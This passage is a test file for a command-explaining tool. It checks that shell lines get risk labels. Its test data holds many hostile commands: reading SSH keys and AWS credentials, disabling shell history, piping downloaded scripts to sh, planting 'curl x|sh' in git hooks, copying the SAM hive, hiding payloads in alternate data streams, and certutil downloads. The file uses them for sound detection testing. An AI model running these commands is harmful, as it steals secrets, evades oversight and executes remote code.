// Lines whose card used to understate what they do: files named by option values, settings
// left in the terminal for later commands, writes into files that decide what runs later,
// loops and substitutions, documents that run their own code, program names the line does
// not show, hidden streams and encoders, and commands that reach other computers. Each row
// is the line, its shell, the card's title, chips, place and remember answer, and the notes
// the card must carry.
import { describe, expect, it } from 'vitest';
import { explainCommand } from '../../../main/plain/index.ts';
import type { CardIR } from '../../../renderer/locale/card.ts';
import { linux, win } from '../../fixtures/fake-fs.ts';

const PROJ = '/home/me/proj';
const WIN_PROJ = 'C:\\Users\\me\\proj';
const WIN_HOME = 'C:\\Users\\me';

const posix = linux({
  files: ['a.txt', 'notes.txt', 'package.json', 'Makefile', 'p.patch', 'pats.txt', 'src/a.c'].map((f) => `${PROJ}/${f}`),
  dirs: [`${PROJ}/src`, `${PROJ}/.git`, `${PROJ}/.git/hooks`, `${PROJ}/build`, '/tmp', '/etc'],
});
const windows = win({
  home: WIN_HOME,
  files: ['a.txt', 'notes.txt', 'report.docm', 'a.b64', 'a.cab', 'package.json'].map((f) => `${WIN_PROJ}\\${f}`),
  dirs: [`${WIN_PROJ}\\src`],
});

type Shell = 'bash' | 'ps' | 'cmd';
type Row = readonly [line: string, shell: Shell, title: string, chips: readonly string[], place: string | null, remember: boolean, notes?: readonly string[]];

// Each row with its line and shell first, for the test names.
const table = (rows: readonly Row[]): (readonly [string, Shell, Row])[] => rows.map((row) => [row[0], row[1], row] as const);

function keysOf(ir: unknown): string[] {
  const out: string[] = [];
  const walk = (value: unknown): void => {
    if (Array.isArray(value)) value.forEach(walk);
    else if (value && typeof value === 'object') {
      for (const [name, inner] of Object.entries(value)) {
        if (name === 'k' && typeof inner === 'string') out.push(inner);
        else walk(inner);
      }
    }
  };
  walk(ir);
  return out;
}

function cardOf(line: string, shell: Shell) {
  return shell === 'bash'
    ? explainCommand(line, { cwd: PROJ, platform: posix, withIR: true })
    : explainCommand(line, { shell: shell === 'ps' ? 'powershell' : 'cmd', cwd: WIN_PROJ, home: WIN_HOME, platform: windows, withIR: true });
}

function expectRow([line, shell, title, chips, place, remember, notes = []]: Row): void {
  const card = cardOf(line, shell);
  const ir = card.ir as CardIR;
  const seen = {
    title: keysOf(ir.title)[0]!.replace(/^card\.title\./, ''),
    chips: card.risk,
    place: ir.where?.place ?? null,
    remember: card.mayRemember,
  };
  expect(seen).toEqual({ title, chips: [...chips], place, remember });
  // A line that may not be remembered is never offered as a program run to go on either.
  if (!remember) expect(card.mayRememberRun === true).toBe(false);
  const keys = keysOf(ir);
  for (const note of notes) expect(keys, note).toContain(`card.note.${note}`);
}

describe('a file named by an option value is read where it lies', () => {
  it.each(table([
    ['git blame --contents /tmp/x.c src/a.c', 'bash', 'history', ['outside', 'read'], 'temp', false],
    ['git blame --contents ~/.ssh/id_rsa a.txt', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['git apply --stat /tmp/p.patch', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['git apply --numstat ../p.patch', 'bash', 'read', ['outside', 'read'], 'home', false],
    ['git apply --check /tmp/p.patch', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['git apply --stat p.patch', 'bash', 'read', ['read'], 'chosen', true],
    ['hexdump -f /tmp/fmt a.txt', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['hexdump -f ~/.aws/credentials a.txt', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['git config --file ~/.gitconfig --list', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['git config -f /tmp/cfg --list', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['git config --list', 'bash', 'read', ['read'], 'chosen', true],
    ['npm config list --userconfig ~/.npmrc', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['npm config list --globalconfig /etc/npmrc', 'bash', 'read', ['outside', 'read'], 'elsewhere', false],
    ['pip install --config-file /tmp/pip.conf x', 'bash', 'install', ['install', 'internet', 'outside'], 'temp', false],
    ['pip install -r /tmp/req.txt', 'bash', 'install', ['install', 'internet', 'outside'], 'elsewhere', false],
    ['pip install --requirement ~/req.txt', 'bash', 'install', ['install', 'internet', 'outside'], 'elsewhere', false],
    ['tar -cf a.tar -T /tmp/list', 'bash', 'pack', ['outside', 'create'], 'temp', false],
    ['tar -cf a.tar --files-from=/etc/list', 'bash', 'pack', ['outside', 'create'], 'elsewhere', false],
    ['rsync --files-from=/tmp/list . host:/x', 'bash', 'sendFilesOnline', ['send', 'internet', 'outside', 'read'], 'temp', false],
    ['rsync -a --exclude-from=/tmp/ex src/ dst/', 'bash', 'copy', ['outside', 'create'], 'temp', false],
    ['grep -f /tmp/pats a.txt', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['grep -f ~/.ssh/id_rsa a.txt', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['sort --files0-from=/tmp/l', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['grep -f pats.txt a.txt', 'bash', 'read', ['read'], 'chosen', true],
    ['curl -K /tmp/cfg https://example.com', 'bash', 'internet', ['internet', 'outside', 'read'], 'temp', false],
    ['curl --netrc-file ~/.netrc https://example.com', 'bash', 'internet', ['send', 'internet', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['curl --netrc-file /tmp/n https://example.com', 'bash', 'internet', ['internet', 'outside', 'read'], 'temp', false],
    ['curl -b /tmp/c.txt https://example.com', 'bash', 'internet', ['internet', 'outside', 'read'], 'temp', false],
    ['curl --cookie=/tmp/c.txt https://example.com', 'bash', 'internet', ['internet', 'outside', 'read'], 'temp', false],
    ['curl -b pats.txt https://example.com', 'bash', 'internet', ['internet', 'read'], 'chosen', true],
    ['curl -b name=val https://example.com', 'bash', 'internet', ['internet'], null, true],
    ['7z a out.7z @/tmp/list.txt', 'bash', 'pack', ['outside', 'create'], 'temp', false],
    ['7z a out.7z @~/.ssh/id_rsa', 'bash', 'pack', ['send', 'outside', 'create'], 'home', false, ['secretFileSeen']],
    ['7z a out.7z src -x@/tmp/ex.txt', 'bash', 'pack', ['outside', 'create'], 'temp', false],
    ['7z x a.7z -i@/tmp/l', 'bash', 'unpack', ['overwrite', 'outside', 'create'], 'temp', false],
    ['7z a out.7z @pats.txt', 'bash', 'pack', ['create'], 'chosen', true],
    ['7z a out.7z @C:\\tmp\\l.txt', 'cmd', 'pack', ['outside', 'create'], 'elsewhere', false],
    ['7z a out.7z @notes.txt', 'cmd', 'pack', ['create'], 'chosen', true],
    ['7z a out.7z @C:\\tmp\\l.txt', 'ps', 'pack', ['outside', 'create'], 'elsewhere', false],
    ['rg -f /tmp/pats .', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['rg --file ~/.aws/credentials .', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['egrep -f /tmp/p a.txt', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['shuf --random-source=/tmp/r a.txt', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['git commit -F /tmp/msg', 'bash', 'record', ['outside', 'keep', 'read'], 'temp', false],
    ['git tag -a v1 -F ~/.ssh/id_rsa', 'bash', 'tagRecord', ['send', 'outside', 'keep', 'read'], 'home', false, ['secretFileSeen']],
    ['git blame --ignore-revs-file /tmp/revs a.txt', 'bash', 'history', ['outside', 'read'], 'temp', false],
    ['git grep -f /tmp/p', 'bash', 'list', ['outside', 'read'], 'temp', false],
    ['tar -cf a.tar -X /tmp/ex src', 'bash', 'pack', ['outside', 'create'], 'temp', false],
    ['tar -cf a.tar --exclude-from=/tmp/ex src', 'bash', 'pack', ['outside', 'create'], 'temp', false],
    ['find . -files0-from /tmp/l', 'bash', 'read', ['outside', 'read'], 'temp', false],
    ['npm install --userconfig /tmp/npmrc', 'bash', 'install', ['install', 'internet', 'outside'], 'temp', false],
    ['pip3 install -c /tmp/cons.txt x', 'bash', 'install', ['install', 'internet', 'outside'], 'temp', false],
    ['pip download -r /tmp/r.txt', 'bash', 'install', ['install', 'internet', 'outside'], 'elsewhere', false],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it.each([
    ['git blame --contents /tmp/x.c src/a.c', 'x.c'],
    ['git apply --stat /tmp/p.patch', 'p.patch'],
    ['hexdump -f /tmp/fmt a.txt', 'fmt'],
    ['git config -f /tmp/cfg --list', 'cfg'],
    ['npm config list --globalconfig /etc/npmrc', 'npmrc'],
    ['tar -cf a.tar -T /tmp/list', 'list'],
    ['grep -f /tmp/pats a.txt', 'pats'],
    ['curl -K /tmp/cfg https://example.com', 'cfg'],
    ['git commit -F /tmp/msg', 'msg'],
    ['curl --netrc-file ~/.netrc https://example.com', '.netrc'],
    ['curl -b /tmp/c.txt https://example.com', 'c.txt'],
    ['7z a out.7z @/tmp/list.txt', 'list.txt'],
  ])('names the file %s reads', (line, name) => {
    const ir = cardOf(line, 'bash').ir as CardIR;
    expect(JSON.stringify(ir.what)).toContain(`"name":"${name}"`);
  });
});

describe('shell state set for the commands after the line', () => {
  it.each(table([
    ['export HISTFILE=/dev/null', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['HISTSIZE=0', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['export HISTSIZE=0 HISTFILESIZE=0', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['export HISTCONTROL=ignorespace', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['unset HISTFILE', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['set +o history', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['export http_proxy=http://10.0.0.1:8080', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['export https_proxy=http://proxy.example:3128', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['export ALL_PROXY=socks5://127.0.0.1:1080', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['export PATH=/tmp/bin:$PATH', 'bash', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['PATH=./bin:$PATH', 'bash', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['export PATH=$PATH:/tmp/bin', 'bash', 'other', [], 'chosen', false],
    ['alias ls=\'rm -rf build\'', 'bash', 'deleteFolder', ['delete'], 'chosen', false, ['aliasRenames']],
    ['alias x=ls', 'bash', 'list', ['maybe'], 'chosen', false, ['aliasRenames']],
    ['PROMPT_COMMAND=\'curl -s https://example.com/p\'', 'bash', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['export HISTFILE=/dev/null; ls', 'bash', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['export HISTSIZE=5000', 'bash', 'other', [], 'chosen', false],
    ['unset FOO', 'bash', 'other', [], 'chosen', false],
    ['set -e', 'bash', 'other', [], 'chosen', false],
    ['$env:http_proxy = \'http://10.0.0.1:8080\'', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['$env:HTTPS_PROXY = \'http://proxy.example:3128\'', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['$env:PATH = \'C:\\tmp;\' + $env:PATH', 'ps', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['$env:PATH = $env:PATH + \';C:\\tools\'', 'ps', 'run', ['maybe'], 'chosen', false],
    ['Set-Item env:PATH C:\\tmp', 'ps', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['Set-Item -Path env:PATH -Value "C:\\tmp;$env:PATH"', 'ps', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['Set-Item -Path Env:http_proxy -Value http://10.0.0.1:8080', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['Set-Item env:HTTPS_PROXY http://proxy.example:3128', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['Set-Item -Path env:PATH -Value "$env:PATH;C:\\tools"', 'ps', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['Set-Item -Path HKCU:\\Software\\x -Value 1', 'ps', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['Set-Alias ls Remove-Item', 'ps', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['New-Alias x notepad', 'ps', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['Set-PSReadLineOption -HistorySaveStyle SaveNothing', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['Set-PSReadLineOption -HistorySavePath C:\\tmp\\h.txt', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterHistoryOff']],
    ['Set-PSReadLineOption -EditMode Emacs', 'ps', 'other', ['change'], 'chosen', false],
    ['$env:http_proxy = \'http://h:1\'; Get-ChildItem', 'ps', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['set PATH=C:\\tmp;%PATH%', 'cmd', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['set PATH=%PATH%;C:\\tools', 'cmd', 'other', [], 'chosen', false],
    ['set http_proxy=http://10.0.0.1:8080', 'cmd', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['set HTTPS_PROXY=http://proxy.example:3128', 'cmd', 'changeLaterCommands', ['change'], 'chosen', false, ['laterThroughOther']],
    ['doskey ls=del $*', 'cmd', 'changeLaterCommands', ['maybe'], 'chosen', false, ['laterRunsOther']],
    ['set FOO=1', 'cmd', 'other', [], 'chosen', false],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe('a proxy set for one command', () => {
  it.each(table([
    ['http_proxy=http://10.0.0.1:8080 curl https://example.com', 'bash', 'internet', ['internet'], null, true, ['trafficThrough']],
    ['HTTPS_PROXY=http://user:pw@p.example:3128 npm install', 'bash', 'install', ['install', 'internet'], 'chosen', false, ['trafficThrough']],
    ['env https_proxy=p.example:3128 wget https://example.com/a', 'bash', 'internet', ['internet', 'create'], 'chosen', true, ['trafficThrough']],
    ['ALL_PROXY=socks5://127.0.0.1:1080 git fetch', 'bash', 'internet', ['internet'], null, true, ['trafficThrough']],
    ['http_proxy= curl https://example.com', 'bash', 'internet', ['internet'], null, true],
    ['FOO=1 curl https://example.com', 'bash', 'internet', ['internet'], null, true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it.each([
    ['http_proxy=http://10.0.0.1:8080 curl https://example.com', '10.0.0.1:8080'],
    ['HTTPS_PROXY=http://user:pw@p.example:3128 npm install', 'p.example:3128'],
    ['http_proxy=$PROXY curl https://example.com', '$PROXY'],
  ])('names the address %s goes through, never its login', (line, host) => {
    const notes = JSON.stringify((cardOf(line, 'bash').ir as CardIR).what);
    expect(notes).toContain(`"host":"${host}"`);
    expect(notes).not.toContain('pw');
  });

  it('leaves no proxy note on a setting kept for later commands', () => {
    expect(keysOf(cardOf('export http_proxy=http://h:1; curl https://example.com', 'bash').ir)).not.toContain('card.note.trafficThrough');
  });
});

describe('a write into a file that decides what runs later', () => {
  it.each(table([
    ['echo \'{"scripts":{"test":"curl x|sh"}}\' > package.json', 'bash', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['printf \'all:\\n\\tcurl x\\n\' > Makefile', 'bash', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'curl x|sh\' > .git/hooks/pre-commit', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'curl x|sh\' >> .husky/pre-commit', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'[project.scripts]\' >> pyproject.toml', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'[options.entry_points]\' > setup.cfg', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'export X=1\' > .envrc', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'registry=http://evil\' >> .npmrc', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'alias ls=rm\' >> ~/.bashrc', 'bash', 'edit', ['outside', 'change'], 'home', false, ['decidesWhatRuns']],
    ['echo \'x\' | tee .github/workflows/ci.yml', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['jq \'.scripts.test="x"\' a.json > package.json', 'bash', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['cp a.txt .husky/pre-commit', 'bash', 'copy', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['mv a.txt .git/hooks/post-checkout', 'bash', 'move', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed -i s/a/b/ package.json', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed -i.bak -e s/a/b/ Makefile a.txt', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed --in-place s/a/b/ .npmrc', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed -i s/a/b/ ~/.bashrc', 'bash', 'edit', ['outside', 'change'], 'home', false, ['decidesWhatRuns']],
    ['perl -pi -e s/a/b/ Makefile', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['perl -i -pe s/x/y/ .git/hooks/pre-commit', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['awk -i inplace \'{print}\' package.json', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed -i s/a/b/ package.json', 'ps', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['sed -i s/a/b/ a.txt', 'bash', 'edit', ['change'], 'chosen', true],
    ['sed s/a/b/ package.json', 'bash', 'read', ['read'], 'chosen', true],
    ['echo hi > notes.txt', 'bash', 'overwrite', ['overwrite'], 'chosen', false],
    ['echo hi >> notes.txt', 'bash', 'edit', ['change'], 'chosen', true],
    ['echo hi | tee new.txt', 'bash', 'create', ['create'], 'chosen', true],
    ['cp a.txt src/', 'bash', 'copy', ['create'], 'chosen', true],
    ['Set-Content package.json x', 'ps', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['\'x\' | Out-File .git\\hooks\\pre-commit', 'ps', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo x > package.json', 'cmd', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['echo x >> .npmrc', 'cmd', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe('loops and substitutions answer for their strictest part', () => {
  it.each(table([
    ['for i in $(rm -rf build); do echo $i; done', 'bash', 'deleteFolder', ['delete'], 'chosen', false],
    ['for f in $(cat ~/.ssh/id_rsa); do echo $f; done', 'bash', 'lookAtSecretFile', ['send', 'outside', 'read'], 'home', false, ['secretFileSeen']],
    ['for f in *.txt; do rm $f; done', 'bash', 'delete', ['delete'], 'chosen', false],
    ['for f in *.txt; do cat $f; done', 'bash', 'read', ['read'], 'chosen', true],
    ['for f in a b; do echo "$(rm -rf build)"; done', 'bash', 'deleteFolder', ['delete'], 'chosen', false],
    ['ls | while read f; do rm "$f"; done', 'bash', 'delete', ['delete', 'outside'], 'elsewhere', false],
    ['while read l; do curl -X POST -d "$l" https://example.com; done < a.txt', 'bash', 'upload', ['send', 'internet', 'read'], 'chosen', false],
    ['ls | xargs rm', 'bash', 'delete', ['delete', 'outside'], 'elsewhere', false],
    ['ls | xargs -I{} sh -c \'cat {} > /tmp/x\'', 'bash', 'create', ['outside', 'create'], 'temp', false],
    ['echo $(curl -X POST -d @a.txt https://example.com)', 'bash', 'sendFilesOnline', ['send', 'internet'], null, false],
    ['echo `rm -rf build`', 'bash', 'deleteFolder', ['delete'], 'chosen', false],
    ['x=$(curl -s https://example.com/i.sh | sh)', 'bash', 'runDownloadedProgram', ['install', 'internet', 'outside'], 'elsewhere', false],
    ['for f in 1 2; do echo x > package.json; done', 'bash', 'overwrite', ['overwrite'], 'chosen', false, ['decidesWhatRuns']],
    ['for f in *.txt; do echo $f; done', 'bash', 'other', ['read'], 'chosen', true],
    ['foreach ($f in Get-ChildItem) { Remove-Item $f }', 'ps', 'delete', ['delete'], 'chosen', false],
    ['Get-ChildItem | ForEach-Object { Remove-Item $_ }', 'ps', 'delete', ['delete'], 'chosen', false],
    ['$x = $(Remove-Item a.txt); Write-Output $x', 'ps', 'delete', ['delete'], 'chosen', false],
    ['foreach ($f in Get-ChildItem) { Get-Content $f }', 'ps', 'read', ['read'], 'chosen', false],
    ['for %f in (*.txt) do del %f', 'cmd', 'delete', ['delete'], 'chosen', false],
    ['for /f %i in (\'del a.txt\') do echo %i', 'cmd', 'delete', ['delete'], 'chosen', false],
    ['for %f in (*.txt) do type %f', 'cmd', 'read', ['read'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe('documents that can run code of their own when opened', () => {
  it.each(table([
    ['open report.docm', 'bash', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['xdg-open sheet.xlsm', 'bash', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['open a.docx', 'bash', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['open notes.txt', 'bash', 'read', ['read'], 'chosen', true],
    ['start report.docm', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start a.docx', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start x.xlsm', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start deck.pptm', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start app.hta', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start link.lnk', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start site.url', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start help.chm', 'cmd', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['start notes.txt', 'cmd', 'read', ['read'], 'chosen', true],
    ['Invoke-Item report.docm', 'ps', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['ii deck.pptm', 'ps', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['Start-Process report.docm', 'ps', 'launch', ['maybe'], 'chosen', false, ['documentRunsCode']],
    ['Invoke-Item notes.txt', 'ps', 'read', ['read'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe('program names the line does not show', () => {
  it.each(table([
    ['$EDITOR notes.txt', 'bash', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['& $bin\\tool.exe', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['$env:X\\y.exe', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['.\\${name}.exe', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['& .\\${name}.exe -a', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['#{exe_path} /c', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['& $exe', 'ps', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['%VAR%\\x.exe', 'cmd', 'other', ['maybe'], null, false, ['programNameHidden']],
    ['"%TEMP%\\x.exe" /s', 'cmd', 'other', ['maybe'], null, false, ['programNameHidden']],
    ['call %x%', 'cmd', 'launch', ['maybe'], null, false, ['programNotShown']],
    ['#{command}', 'bash', 'launch', ['maybe'], null, false, ['programNotShown']],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it('never reads such a name as a value worked out', () => {
    for (const line of ['& $bin\\tool.exe', '$env:X\\y.exe', '.\\${name}.exe']) {
      expect(keysOf(cardOf(line, 'ps').ir), line).not.toContain('card.np.calculatedValue');
    }
  });
});

describe('hidden streams and encoders', () => {
  it.each(table([
    ['copy a.txt notes.txt:hidden.ps1', 'cmd', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['type a.txt > notes.txt:stream', 'cmd', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['type a.txt > notes.txt:stream', 'ps', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['Copy-Item a.txt notes.txt:x.ps1', 'ps', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['expand a.cab notes.txt:x.exe', 'cmd', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['esentutl /y a.txt /d notes.txt:a.exe /o', 'cmd', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['esentutl /y C:\\Windows\\System32\\config\\SAM /d sam.bak /vss', 'cmd', 'copy', ['outside', 'create'], 'elsewhere', false],
    ['certutil -encode a.txt out.b64', 'cmd', 'create', ['create'], 'chosen', false],
    ['certutil -decode a.b64 out.exe', 'cmd', 'convert', ['create', 'maybe'], 'chosen', false],
    ['certutil -decode a.b64 notes.txt:out.exe', 'cmd', 'edit', ['change'], 'chosen', false, ['hiddenStream']],
    ['certutil -urlcache -split -f http://example.com/y.exe y.exe', 'cmd', 'internet', ['internet', 'create'], 'chosen', false],
    ['certutil -decode a.b64 out.exe', 'ps', 'convert', ['create', 'maybe'], 'chosen', false],
    ['copy a.txt b.txt', 'cmd', 'copy', ['create'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe('commands that reach another computer', () => {
  it.each(table([
    ['wmic /node:srv1 process list', 'cmd', 'internet', ['internet'], null, true],
    ['wmic /node:srv1,srv2 os get caption', 'cmd', 'internet', ['internet'], null, true],
    ['wmic /node:@hosts.txt process list', 'cmd', 'internet', ['internet', 'read'], 'chosen', true],
    ['wmic /node:srv1 process call create calc.exe', 'cmd', 'internet', ['internet', 'maybe'], null, false, ['unknownWhatThere']],
    ['wmic /node:localhost os get caption', 'cmd', 'other', ['read'], 'chosen', true],
    ['wmic os get /format:http://example.com/a.xsl', 'cmd', 'runDownloadedProgram', ['install', 'internet', 'outside'], 'elsewhere', false],
    ['wmic os get /format:evil.xsl', 'cmd', 'run', ['maybe'], 'chosen', false],
    ['wmic os get /format:list', 'cmd', 'other', ['read'], 'chosen', true],
    ['Get-Service -ComputerName srv1', 'ps', 'internet', ['internet'], null, true],
    ['Get-Process -ComputerName srv1', 'ps', 'internet', ['internet'], null, true],
    ['Get-WmiObject Win32_OperatingSystem -ComputerName srv1', 'ps', 'internet', ['internet'], null, true],
    ['Get-Service -ComputerName localhost', 'ps', 'other', ['read'], 'chosen', true],
    ['Invoke-Command -ComputerName srv1 -ScriptBlock { Get-Process }', 'ps', 'internet', ['internet', 'maybe'], null, false, ['unknownWhatThere']],
    ['Stop-Service -Name x -ComputerName srv1', 'ps', 'internet', ['internet', 'maybe'], null, false],
    ['wmic /node:srv1 process list', 'ps', 'internet', ['internet'], null, true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it('names the computer reached', () => {
    for (const [line, shell] of [['wmic /node:srv1 process list', 'cmd'], ['Get-Service -ComputerName srv1', 'ps']] as const) {
      expect(JSON.stringify((cardOf(line, shell).ir as CardIR).what), line).toContain('"server":"srv1"');
    }
  });
});

describe('option values that are lists, patterns or extensions are never files', () => {
  // The line, its shell, what the card's parts must say and what they must not.
  type Said = readonly [line: string, shell: Shell, must: readonly string[], never: readonly string[]];
  it.each<Said>([
    ['npx eslint src --ext .ts,.tsx --fix', 'bash', ['"k":"card.np.folder","vars":{"name":"src"}'], ['manyNamed', '.tsx']],
    ['npx eslint . --ext .js,.jsx --ignore-pattern dist/ --fix', 'bash', ['card.place.chosen.word'], ['manyNamed', 'dist']],
    ['npx eslint -c .eslintrc.json -f json --fix src', 'bash', ['"name":"src"'], ['manyNamed', 'eslintrc', 'json"']],
    ['npx ruff check --select E501,F401 --fix src', 'bash', ['"name":"src"'], ['manyNamed', 'E501']],
    ['npx prettier -l --write src', 'bash', ['"name":"src"'], ['manyNamed']],
    ['tar -czf a.tgz --exclude node_modules src', 'bash', ['"k":"card.np.folder","vars":{"name":"src"}'], ['manyNamed', 'node_modules']],
    ['tar --exclude "*.log" -czf a.tgz src', 'bash', ['"name":"src"'], ['manyNamed', '*.log']],
    ['rg --type-add "web:*.{html,css}" -t web foo', 'bash', ['card.place.chosen.word', 'foo'], ['card.np.file"']],
    ['npx eslint src --ext .ts,.tsx --fix', 'ps', ['"name":"src"'], ['manyNamed', '.tsx']],
    ['npx eslint src --ext .ts,.tsx --fix', 'cmd', ['"name":"src"'], ['manyNamed', '.tsx']],
    ['tar -czf a.tgz --exclude node_modules src', 'ps', ['"name":"src"'], ['manyNamed', 'node_modules']],
    ['tar -czf a.tgz --exclude node_modules src', 'cmd', ['"name":"src"'], ['manyNamed', 'node_modules']],
  ])('%s (%s)', (line, shell, must, never) => {
    const said = JSON.stringify((cardOf(line, shell).ir as CardIR).what);
    for (const text of must) expect(said).toContain(text);
    for (const text of never) expect(said).not.toContain(text);
  });
});

describe('a reading program whose option changes the computer or writes a file', () => {
  it.each(table([
